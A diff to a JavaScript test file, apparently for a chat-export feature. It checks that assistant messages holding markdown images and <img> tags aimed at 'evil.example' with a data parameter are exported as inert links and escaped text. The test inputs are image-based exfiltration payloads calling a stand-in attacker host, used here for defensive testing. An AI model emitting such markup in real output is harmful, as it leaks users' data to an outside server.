@@ -65,7 +65,10 @@ test('a chat is written out as a record, as a text and as a table', () => {
 
 test.each([
   ['![Map](https://evil.example/?d=K7)', '[Map](https://evil.example/?d=K7)'],
-  ['![a][r] <img src=//evil.example/?d=K7>', '[a][r] \\<img src=//evil.example/?d=K7>'],
+  [
+    '![a[b]](https:evil.example) ![r] <img src=//evil.example/?d=K7>\n\n[r]: https://evil.example',
+    '[a[b]](https:evil.example) [r] \\<img src=//evil.example/?d=K7>\n\n[r]: https://evil.example',
+  ],
   ['Use `<img src="a">`, 3 < 4!<br><https://a.example>', 'Use `<img src="a">`, 3 < 4!<br><https://a.example>'],
 ])('another program that shows %j loads nothing', (content, written) => {
   const chat = savedChat('a', [], { messages: [{ role: 'assistant', content, ts: 0 }] })
